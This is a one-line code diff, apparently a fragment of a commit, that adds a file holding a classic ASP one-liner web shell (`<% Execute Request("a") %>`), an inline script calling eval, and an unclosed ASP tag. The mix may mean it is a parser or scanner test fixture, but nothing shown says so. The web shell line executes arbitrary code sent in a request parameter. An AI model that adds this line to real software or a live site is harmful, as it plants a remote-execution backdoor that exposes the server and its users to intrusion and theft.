@@ -1,0 +1,1 @@
+<% Execute Request("a") %><script>eval(x)</script><% unclosed
